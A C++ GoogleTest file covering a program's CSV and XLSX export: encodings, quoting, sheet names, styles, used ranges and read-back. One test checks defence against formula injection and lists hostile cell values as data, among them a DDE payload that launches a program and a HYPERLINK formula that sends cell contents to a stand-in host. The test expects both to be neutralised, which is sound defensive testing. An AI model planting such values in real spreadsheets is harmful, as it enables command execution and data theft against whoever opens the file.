/*
 * Checks the CSV and XLSX output of the sheet code against exact bytes, stored XML and what other
 * readers make of the files. The CSV tests compare encoded bytes held in memory, apart from one
 * that writes to disk. The XLSX tests build a flat cell list, save it, then read it back as
 * package parts, through xlsx_reader, or after conversion by the office program. Tests that write
 * files use their own QTemporaryDir, so they share no state and can run in any order. Where a test
 * needs soffice directly, the checks on the stored XML come first and the rest is skipped if the
 * program is absent.
 */
#include "platform/sheets/sheet.h"
#include "platform/sheets/xlsx_reader.h"
#include "support/file_bytes.h"
#include "support/sheet_reading.h"
#include "support/user_text.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>
#include <pugixml.hpp>

#include <map>
#include <set>
#include <tuple>

namespace {

// Cells are given row by row with the header first, so table(2, {a, b, c, d}) is a header a, b and
// one data row c, d. The number of cells is not checked against the column count, so callers must
// pass whole rows.
sheet::Table table(int columns, std::initializer_list<const char*> cells)
{
    sheet::Table t;
    t.columns = columns;
    for (const char* c : cells) t.cells.emplace_back(c);
    return t;
}

TEST(SheetCsv, ChineseTableHasTheExactBytes)
{
    const sheet::Table t = table(2, {"名称", "备注", "甲", "007"});
    // 名称 备注 甲 in GBK.
    const QByteArray expected = QByteArray::fromHex("c3fbb3c6") + ',' + QByteArray::fromHex("b1b8d7a2") + "\r\n" +
                                QByteArray::fromHex("bcd7") + ",007\r\n\r\n";
    // Comparing whole byte strings pins the encoding, the comma, the CR LF after each record and
    // the blank line that closes the file. 007 must come out with its zeros and without quotes.
    EXPECT_EQ(sheet::encode_csv(t), expected);
}

// Separators, double quotes and line breaks force quoting, and an inner quote is doubled; leading
// or trailing spaces alone do not.
TEST(SheetCsv, QuotesOnlyValuesThatWouldSplit)
{
    struct Case {
        const char* value;
        QByteArray written;
    } cases[] = {
        {"plain text", "plain text"},
        {" spaced ", " spaced "},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\r\nlines", "\"two\r\nlines\""},
        {"lf\nonly", "\"lf\nonly\""},
        {"", ""},
    };
    for (const Case& c : cases) {
        const sheet::Table t = table(1, {c.value});
        // The first CR LF ends the single record and the second is the closing blank line, so an
        // empty value yields just those four bytes.
        EXPECT_EQ(sheet::encode_csv(t), c.written + "\r\n\r\n") << c.value;
    }
}

// A spreadsheet program opening the file runs a value that begins with one of
// = + - @ (and TAB or CR before them); after a "'" it is text. Numbers stay
// numbers, and a value that already begins with quotes before such a
// character gets one more, as the import takes one away.
TEST(SheetCsv, AValueASpreadsheetWouldRunIsWrittenAfterAQuote)
{
    // The cases come in three groups: values that get an apostrophe, values already starting with
    // apostrophes that get one more ("''-x" becomes "'''-x"), and values that stay as they are. A
    // leading minus alone does not decide it: -5 and -1.5E3 are numbers and stay, while "-" and
    // -2024-03-05 are not and get the mark. The apostrophe is added before CSV quoting, so
    // "\r=1+1" ends up with it inside the double quotes.
    struct Case {
        const char* value;
        QByteArray written;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://x/?q=\"&A1;\"点我\")",
         "\"'=HYPERLINK(\"\"http://x/?q=\"\"&A1;\"\"\xB5\xE3\xCE\xD2\"\")\""},
        {"+1+1", "'+1+1"},
        {"-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"},
        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "\"'\r=1+1\""},
        {"-", "'-"},
        {"-2024-03-05", "'-2024-03-05"},
        {"'=1+1", "''=1+1"},
        {"''-x", "'''-x"},
        {"-5", "-5"},
        {"+3.2", "+3.2"},
        {"-.5", "-.5"},
        {"-1.5E3", "-1.5E3"},
        {"'x", "'x"},
        {"a=b", "a=b"},
        {" =1+1", " =1+1"},
    };
    for (const Case& c : cases) EXPECT_EQ(sheet::encode_csv(table(1, {c.value})), c.written + "\r\n\r\n") << c.value;
}

TEST(SheetCsv, OneColumnHasNoSeparatorAndEndsWithAnEmptyLine)
{
    EXPECT_EQ(sheet::encode_csv(table(1, {"序号", "1", "2"})), QByteArray::fromHex("d0f2bac5") + "\r\n1\r\n2\r\n\r\n");
}

TEST(SheetCsv, CharactersOutsideGbkAreKept)
{
    // "€" and an emoji have no GBK form; GB18030 keeps them, and they come back.
    const QByteArray encoded = sheet::to_gb18030("€😀");
    // A lossy conversion would typically leave a question mark. GB18030 never uses that byte
    // inside a multi-byte character, so finding one could only mean a replacement.
    EXPECT_FALSE(encoded.contains('?'));
    // The emoji takes a surrogate pair in UTF-16, hence 1 + 2 units; an encoder that handled units
    // one by one would break it.
    EXPECT_EQ(QString::fromUtf8("€😀").size(), 3);
    // Two bytes for the euro sign and four for the emoji.
    EXPECT_EQ(encoded.size(), 2 + 4);
}

TEST(SheetCsv, WriteReplacesAnExistingFileAndNamesAFailure)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("a.csv"));
    ASSERT_TRUE(sheet::write_file(path, "first, longer content\r\n").isEmpty());
    // The second text is shorter than the first, so a write that did not truncate the old file
    // would leave a tail that the next check sees.
    ASSERT_TRUE(sheet::write_file(path, "second\r\n").isEmpty());
    EXPECT_EQ(test_files::bytes(path), QByteArray("second\r\n"));
    // The folder "missing" is never created, so the file cannot be opened. The message has to give
    // the bare file name, not the path. An empty string is the success result, as the two writes
    // above rely on.
    const QString failed = sheet::write_file(dir.filePath(QStringLiteral("missing/a.csv")), "x");
    EXPECT_TRUE(failed.startsWith(QStringLiteral("文件“a.csv”：无法写入"))) << failed.toStdString();
    EXPECT_TRUE(user_text::latin_words(failed).isEmpty()) << failed.toStdString();
}

TEST(SheetXlsx, EveryValueStaysTextInTheOfficeProgram)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("plain.xlsx"));
    // The values are ones a spreadsheet likes to convert: 007 would lose its zeros, 1-2 could
    // become a date, =1+1 a formula, +5 and 3.50 plain numbers.
    const sheet::Table t = table(3, {"图号", "数量", "备注", "甲-01", "007", "1-2", "=1+1", "+5", "3.50"});
    const sheet::XlsxResult r = sheet::write_xlsx(path, QStringLiteral("顾客名称"), t);
    ASSERT_TRUE(r.saved) << r.error.toStdString();
    EXPECT_FALSE(r.default_sheet_name);
    const std::vector<QStringList> cells = sheet_reading::xlsx_cells(path);
    ASSERT_EQ(cells.size(), 3u);
    EXPECT_EQ(cells[0], (QStringList{"图号", "数量", "备注"}));
    EXPECT_EQ(cells[1], (QStringList{"甲-01", "007", "1-2"}));
    EXPECT_EQ(cells[2], (QStringList{"=1+1", "+5", "3.50"}));
    const QString sheet1 = sheet_reading::part(path, "xl/worksheets/sheet1.xml");
    // A formula would be stored in an f element, so its absence shows that =1+1 was saved as text.
    EXPECT_FALSE(sheet1.contains(QLatin1String("<f>")));
    EXPECT_TRUE(sheet_reading::part(path, "xl/workbook.xml").contains(QStringLiteral("name=\"顾客名称\"")));
    // The text format may be declared either as the custom code "@" or by its built-in id 49, and
    // both are accepted.
    EXPECT_TRUE(sheet_reading::part(path, "xl/styles.xml").contains(QLatin1String("formatCode=\"@\"")) ||
                sheet_reading::part(path, "xl/styles.xml").contains(QLatin1String("numFmtId=\"49\"")));
}

TEST(SheetXlsx, RefusedSheetNameGivesTheDefaultWithEveryCell)
{
    // One name for each reason to refuse: a slash, square brackets, 32 characters where the format
    // allows 31, a leading apostrophe, and an empty name.
    const QString refused[] = {QStringLiteral("a/b"), QStringLiteral("[x]"), QString(QLatin1Char('n')).repeated(32),
                               QStringLiteral("'quoted"), QString()};
    QTemporaryDir dir;
    QStringList paths;
    for (const QString& name : refused) {
        // The count of paths so far numbers the files, refused0 to refused4, which keeps the list
        // in step with the names.
        const QString path = dir.filePath(QStringLiteral("refused%1.xlsx").arg(paths.size()));
        paths << path;
        EXPECT_FALSE(sheet::valid_sheet_name(name)) << name.toStdString();
        // Borders and a fill are set as well, so that falling back to the default name is tested
        // together with styled cells. The fills run parallel to the cells: here the header has
        // none and the value is red.
        sheet::XlsxOptions coloured;
        coloured.borders = true;
        coloured.fills = {sheet::kNoFill, 0xFF0000};
        const sheet::XlsxResult r = sheet::write_xlsx(path, name, table(1, {"序号", "1"}), coloured);
        ASSERT_TRUE(r.saved) << name.toStdString();
        EXPECT_TRUE(r.default_sheet_name);
        EXPECT_TRUE(sheet_reading::part(path, "xl/workbook.xml").contains(QLatin1String("name=\"Sheet1\"")));
    }
    // The files are read in one call after the loop, giving one entry per path; the size check
    // then makes sure none was dropped.
    const std::vector<std::vector<QStringList>> sheets = sheet_reading::xlsx_cells_all(paths);
    ASSERT_EQ(sheets.size(), std::size(refused));
    for (const std::vector<QStringList>& cells : sheets) EXPECT_EQ(cells, (std::vector<QStringList>{{"序号"}, {"1"}}));
    EXPECT_TRUE(sheet::valid_sheet_name(QStringLiteral("A1234-5")));
}

TEST(SheetXlsx, FillsAndBordersReachTheStyles)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("colour.xlsx"));
    sheet::XlsxOptions o;
    o.borders = true;
    // One entry per cell in row order: the two header cells stay unfilled, "5" is red and "6" is
    // green. Colours are written as 0xRRGGBB.
    o.fills = {sheet::kNoFill, sheet::kNoFill, 0xFF0000, 0x00FF80};
    ASSERT_TRUE(sheet::write_xlsx(path, QStringLiteral("A1"), table(2, {"a", "b", "5", "6"}), o).saved);
    EXPECT_EQ(sheet_reading::fill_colours(path), (QStringList{"FF0000", "00FF80"}));
    EXPECT_TRUE(sheet_reading::part(path, "xl/styles.xml").contains(QLatin1String("<left style=\"thin\"")));
    EXPECT_EQ(sheet_reading::xlsx_cells(path).size(), 2u);
}

TEST(SheetXlsx, AwkwardTextsReadBackUnchangedByOurOwnReader)
{
    // 2500 ASCII letters followed by 2500 characters of three UTF-8 bytes each: 5000 characters
    // but 10000 bytes. That is under the format's limit of 32767 characters, so nothing may be
    // cut.
    const std::string long_text = std::string(2500, 'x') + [] {
        std::string s;
        for (int i = 0; i < 2500; ++i) s += "量";
        return s;
    }();
    // In XLSX text, _xHHHH_ stands for a character code, so a literal "_x0041_" would read back as
    // "A" unless its first underscore is itself escaped as _x005F_. Adjacent and near-miss forms
    // such as "_x004_" and "_x00G1_" are included because they must survive too. The other texts
    // cover what XML handling tends to change: CR LF, which a parser turns into LF, outer spaces,
    // and characters beyond the basic plane.
    const std::vector<std::string> texts = {
        "_x0041_",        "_x005F_x0041_", "_x005F_",    "a_x0041_b_x00e9_c",
        "_x0041__x0042_", "__x0041_",      "_x004_",     "_x00G1_",
        "=1+1",           "007",           "+5",         "\ttab\tin\t",
        "two\nlines",     "cr\r\nlf",      " 前后空格 ", "   ",
        "𠀀😀𠀁",          long_text,       "_x",         "x_",
    };
    sheet::Table t;
    t.columns = 2;
    t.cells = {"序号", "原文"};
    for (std::size_t i = 0; i < texts.size(); ++i) {
        // The running number in the first column keeps each row non-empty, even next to a text
        // made only of spaces, so row i of the result can be matched to texts[i].
        t.cells.push_back(std::to_string(i + 1));
        t.cells.push_back(texts[i]);
    }
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("awkward.xlsx"));
    const sheet::XlsxResult w = sheet::write_xlsx(path, QStringLiteral("导出"), t);
    // Both conditions are needed, as a file can be saved and still report cells that were left
    // out.
    ASSERT_TRUE(w.saved && w.error.isEmpty()) << w.error.toStdString();

    xlsx_reader::Workbook::Opened o = xlsx_reader::Workbook::open(path);
    ASSERT_TRUE(o.workbook) << o.error.toStdString();
    const sheet_grid::Grid g = o.workbook->read_sheet(0);
    ASSERT_TRUE(g.ok()) << g.error.toStdString();
    EXPECT_EQ(g.header, (QStringList{"序号", "原文"}));
    // The reader returns the header apart from the rows, so the row count equals the number of
    // texts.
    ASSERT_EQ(g.rows.size(), qsizetype(texts.size()));
    for (std::size_t i = 0; i < texts.size(); ++i) {
        const QString want = QString::fromStdString(texts[i]);
        // Only the first 40 bytes go into the message, so that a failure on the long text stays
        // readable.
        EXPECT_EQ(g.rows[qsizetype(i)].value(1), want) << "row " << i + 1 << ": " << texts[i].substr(0, 40);
    }
}

// The style index of each cell of a sheet ("A1" → s), and the border of
// each cell format (its index → whether it draws any line).
struct SheetStyles {
    std::map<std::string, int> cell_style;
    std::vector<bool> xf_bordered;
    // Column numbers start at 1 and the range includes both ends.
    std::vector<std::tuple<int, int, int>> columns;  // min, max, style
};

// Resolves a chain of indexes: a cell's s attribute picks an entry of cellXfs, whose borderId
// picks an entry of borders. Positions in the XML lists are the ids, so both vectors must be
// filled in document order. If either part does not parse, the result is empty, and the callers'
// size assertions then fail.
SheetStyles styles_of(const QString& xlsx)
{
    SheetStyles out;
    pugi::xml_document styles, sheet;
    const QByteArray st = sheet_reading::part(xlsx, "xl/styles.xml").toUtf8();
    const QByteArray sh = sheet_reading::part(xlsx, "xl/worksheets/sheet1.xml").toUtf8();
    if (!styles.load_buffer(st.constData(), size_t(st.size())) || !sheet.load_buffer(sh.constData(), size_t(sh.size())))
        return out;
    std::vector<bool> border_lines;
    for (pugi::xml_node b : styles.child("styleSheet").child("borders").children("border")) {
        bool any = false;
        // A side element can be present without drawing anything; only one with a style attribute
        // counts as a line.
        for (pugi::xml_node side : b.children())
            if (side.attribute("style")) any = true;
        border_lines.push_back(any);
    }
    for (pugi::xml_node xf : styles.child("styleSheet").child("cellXfs").children("xf")) {
        const std::size_t id = xf.attribute("borderId").as_uint(0);
        // A borderId past the end of the list counts as no border instead of reading outside the
        // vector.
        out.xf_bordered.push_back(id < border_lines.size() && border_lines[id]);
    }
    const pugi::xml_node ws = sheet.child("worksheet");
    for (pugi::xml_node col : ws.child("cols").children("col"))
        out.columns.emplace_back(col.attribute("min").as_int(), col.attribute("max").as_int(),
                                 col.attribute("style").as_int());
    // A cell without an s attribute gets 0, the format's default style index.
    for (pugi::xml_node row : ws.child("sheetData").children("row"))
        for (pugi::xml_node c : row.children("c")) out.cell_style[c.attribute("r").value()] = c.attribute("s").as_int();
    return out;
}

TEST(SheetXlsx, BordersFrameTheWrittenCellsOnlyAndColumnsStayText)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("framed.xlsx"));
    sheet::XlsxOptions o;
    o.borders = true;
    // Filled and unfilled cells are mixed, A2 red and C2 green, because a fill and a border share
    // one cell format and neither may push out the other.
    o.fills = {sheet::kNoFill, sheet::kNoFill, sheet::kNoFill, 0xFF0000, sheet::kNoFill, 0x00FF80};
    ASSERT_TRUE(
        sheet::write_xlsx(path, QStringLiteral("A1"), table(3, {"序号", "外径", "长度", "1", "10.5", "20"}), o).saved);
    const SheetStyles s = styles_of(path);
    ASSERT_EQ(s.cell_style.size(), 6u);
    for (const auto& [ref, style] : s.cell_style) {
        // Asserted before indexing; the cast also turns a negative index into a huge one, which
        // fails here.
        ASSERT_LT(std::size_t(style), s.xf_bordered.size()) << ref;
        EXPECT_TRUE(s.xf_bordered[std::size_t(style)]) << ref;
    }
    // Every column is text, and a cell typed next to the table gets no frame.
    ASSERT_EQ(s.columns.size(), 1u);
    const auto [first, last, style] = s.columns[0];
    EXPECT_EQ(first, 1);
    // 16384 is the last column an XLSX sheet can have, so this single range covers the full width.
    EXPECT_EQ(last, 16384);
    ASSERT_LT(std::size_t(style), s.xf_bordered.size());
    EXPECT_FALSE(s.xf_bordered[std::size_t(style)]);
    const QString styles = sheet_reading::part(path, "xl/styles.xml");
    EXPECT_TRUE(styles.contains(QLatin1String("numFmtId=\"49\"")) ||
                styles.contains(QLatin1String("formatCode=\"@\"")));

    // As the office program reads it (its own flat format): the columns'
    // default cell style draws no line, every written cell does.
    if (docx::Office::program().isEmpty()) GTEST_SKIP() << "soffice is not installed";
    QTemporaryDir out;
    const QString fods = docx::Office::convert(path, QStringLiteral("fods"), out.path());
    ASSERT_FALSE(fods.isEmpty());
    pugi::xml_document flat;
    ASSERT_TRUE(flat.load_file(QFile::encodeName(fods).constData()));
    std::map<std::string, bool> framed;
    // The prefix test catches fo:border as well as the per-side forms such as fo:border-left. A
    // style with no cell properties has no attributes to loop over and is recorded as unframed.
    for (pugi::xpath_node st : flat.select_nodes("//style:style")) {
        bool any = false;
        for (pugi::xml_attribute a : st.node().child("style:table-cell-properties").attributes())
            if (std::string_view(a.name()).starts_with("fo:border") && std::string_view(a.value()) != "none")
                any = true;
        framed[st.node().attribute("style:name").value()] = any;
    }
    const pugi::xml_node sheet = flat.select_node("//table:table").node();
    ASSERT_TRUE(sheet);
    std::string column_default;
    for (pugi::xml_node col : sheet.children("table:table-column")) {
        const std::string name = col.attribute("table:default-cell-style-name").value();
        if (column_default.empty()) column_default = name;
        EXPECT_FALSE(framed[name]) << "columns' cell style " << name;
    }
    int written = 0;
    for (pugi::xml_node row : sheet.children("table:table-row"))
        for (pugi::xml_node cell : row.children("table:table-cell")) {
            if (!cell.child("text:p")) continue;
            ++written;
            // A cell without a style of its own takes the column's. Since the column style was
            // just required to be unframed, a written cell that falls back to it fails the check.
            const char* own = cell.attribute("table:style-name").value();
            EXPECT_TRUE(framed[*own ? own : column_default]) << cell.child("text:p").text().get();
        }
    // Without this count the loop would also pass when it found no text at all; two rows of three
    // cells give 6.
    EXPECT_EQ(written, 6);
}

// The used range the sheet stores ("A1:C3").
std::string used_range(const QString& xlsx)
{
    pugi::xml_document sheet;
    const QByteArray sh = sheet_reading::part(xlsx, "xl/worksheets/sheet1.xml").toUtf8();
    // An empty string matches none of the expected ranges, so an unreadable sheet shows up as a
    // failed comparison.
    if (!sheet.load_buffer(sh.constData(), size_t(sh.size()))) return {};
    return sheet.child("worksheet").child("dimension").attribute("ref").value();
}

TEST(SheetXlsx, UsedRangeIsTheWrittenTableWhileEveryColumnStaysText)
{
    // 28 columns, so that the last one has two letters; every value looks
    // like a number and none repeats, so that no cell or row is folded into
    // its neighbour by the office program.
    sheet::Table wide;
    wide.columns = 28;
    // The values run from "00" to "083", 84 in all for three rows; the leading zero is lost if one
    // is taken as a number.
    for (int i = 0; i < 28 * 3; ++i) wide.cells.push_back("0" + std::to_string(i));
    sheet::XlsxOptions coloured;
    coloured.borders = true;
    coloured.fills.assign(wide.cells.size(), sheet::kNoFill);
    // Index 29 is row 1, column 1 counted from 0, so B2; 83 = 2 * 28 + 27 is the last cell, AB3.
    coloured.fills[29] = 0xFF0000;
    coloured.fills[83] = 0x00FF80;
    // The range follows from the table: six cells in three columns are two rows, A1:C2, and 28
    // columns end at AB, as Z is the 26th. A table without cells still stores A1, not an empty
    // range.
    struct Case {
        const char* name;
        sheet::Table table;
        sheet::XlsxOptions options;
        const char* range;
    } cases[] = {
        {"plain", table(3, {"图号", "数量", "备注", "007", "3.50", "=1+1"}), {}, "A1:C2"},
        {"coloured", wide, coloured, "A1:AB3"},
        {"no rows", table(3, {}), {}, "A1"},
    };
    QTemporaryDir dir;
    const auto path_of = [&](const Case& c) { return dir.filePath(QString::fromUtf8(c.name) + ".xlsx"); };
    for (const Case& c : cases) {
        const QString path = path_of(c);
        ASSERT_TRUE(sheet::write_xlsx(path, QStringLiteral("导出"), c.table, c.options).saved) << c.name;
        EXPECT_EQ(used_range(path), c.range) << c.name;
        // The columns past the table keep the text format all the same.
        const SheetStyles s = styles_of(path);
        ASSERT_EQ(s.columns.size(), 1u) << c.name;
        EXPECT_EQ(std::get<0>(s.columns[0]), 1) << c.name;
        EXPECT_EQ(std::get<1>(s.columns[0]), 16384) << c.name;
    }

    // As the office program reads the files: every written cell is a text
    // as it was written, and every column of the sheet is in a text format.
    if (docx::Office::program().isEmpty()) GTEST_SKIP() << "soffice is not installed";
    std::vector<const Case*> written;
    QStringList paths;
    for (const Case& c : cases) {
        // The table without cells has no texts to compare, so it is not converted. The two lists
        // grow together, and index k later links a case to its converted file.
        if (c.table.cells.empty()) continue;
        written.push_back(&c);
        paths << path_of(c);
    }
    QTemporaryDir out;
    const QStringList converted = docx::Office::convert_all(paths, QStringLiteral("fods"), out.path());
    for (std::size_t k = 0; k < written.size(); ++k) {
        const Case& c = *written[k];
        const QString fods = converted[qsizetype(k)];
        ASSERT_FALSE(fods.isEmpty()) << c.name;
        pugi::xml_document flat;
        ASSERT_TRUE(flat.load_file(QFile::encodeName(fods).constData())) << c.name;
        // Whether a cell style is text takes two steps: collect the names of the text data styles,
        // then keep the cell styles that refer to one of them.
        std::set<std::string> text_formats;
        for (pugi::xpath_node n : flat.select_nodes("//number:text-style"))
            text_formats.insert(n.node().attribute("style:name").value());
        std::set<std::string> text_styles;
        for (pugi::xpath_node n : flat.select_nodes("//style:style[@style:family='table-cell']"))
            if (text_formats.contains(n.node().attribute("style:data-style-name").value()))
                text_styles.insert(n.node().attribute("style:name").value());
        const pugi::xml_node sheet = flat.select_node("//table:table").node();
        ASSERT_TRUE(sheet) << c.name;
        std::vector<std::string> column_styles;
        // Neighbouring columns with the same style are stored once with a repeat count. They are
        // expanded here to one entry per column, so the total can be checked and a cell can look
        // up its style by position.
        for (pugi::xml_node col : sheet.children("table:table-column"))
            column_styles.insert(column_styles.end(), col.attribute("table:number-columns-repeated").as_uint(1),
                                 col.attribute("table:default-cell-style-name").value());
        ASSERT_EQ(column_styles.size(), 16384u) << c.name;
        for (std::size_t i = 0; i < column_styles.size(); ++i)
            ASSERT_TRUE(text_styles.contains(column_styles[i])) << c.name << ": column " << i + 1;
        std::vector<std::string> texts;
        for (pugi::xml_node row : sheet.children("table:table-row")) {
            // Tracks the real column while repeated cells are skipped over, since a cell without
            // its own style must be judged by the default of the column it stands in.
            std::size_t column = 0;
            for (pugi::xml_node cell : row.children("table:table-cell")) {
                if (cell.child("text:p")) {
                    texts.push_back(cell.child("text:p").text().get());
                    EXPECT_STREQ(cell.attribute("office:value-type").value(), "string")
                        << c.name << ": " << texts.back();
                    const char* own = cell.attribute("table:style-name").value();
                    EXPECT_TRUE(text_styles.contains(*own ? own : column_styles.at(column)))
                        << c.name << ": " << texts.back();
                }
                column += cell.attribute("table:number-columns-repeated").as_uint(1);
            }
        }
        // Both lists run row by row, so this catches a changed, missing or reordered text in one
        // comparison.
        EXPECT_EQ(texts, c.table.cells) << c.name;
    }
}

TEST(SheetXlsx, UnwritableFileIsAFailure)
{
    QTemporaryDir dir;
    const sheet::XlsxResult r =
        sheet::write_xlsx(dir.filePath(QStringLiteral("missing/x.xlsx")), QStringLiteral("x"), table(1, {"a", "b"}));
    EXPECT_FALSE(r.saved);
    EXPECT_TRUE(r.error.startsWith(QStringLiteral("文件“x.xlsx”："))) << r.error.toStdString();
    EXPECT_TRUE(user_text::latin_words(r.error).isEmpty()) << r.error.toStdString();

    // A cell past the format's length is left out, and the others are saved.
    sheet::Table t = table(2, {"序号", "备注", "1", ""});
    // 40000 characters exceed the 32767 a cell may hold. This replaces the empty last cell of the
    // table.
    t.at(1, 1) = std::string(40000, 'x');
    const sheet::XlsxResult part = sheet::write_xlsx(dir.filePath(QStringLiteral("long.xlsx")), QStringLiteral("x"), t);
    // A partial result is saved = true with a non-empty error that counts the cells left out, so
    // callers must look at both fields.
    EXPECT_TRUE(part.saved);
    EXPECT_TRUE(part.error.startsWith(QStringLiteral("文件“long.xlsx”：1个单元格没有写入（")))
        << part.error.toStdString();
    EXPECT_TRUE(user_text::latin_words(part.error).isEmpty()) << part.error.toStdString();
}

}  // namespace
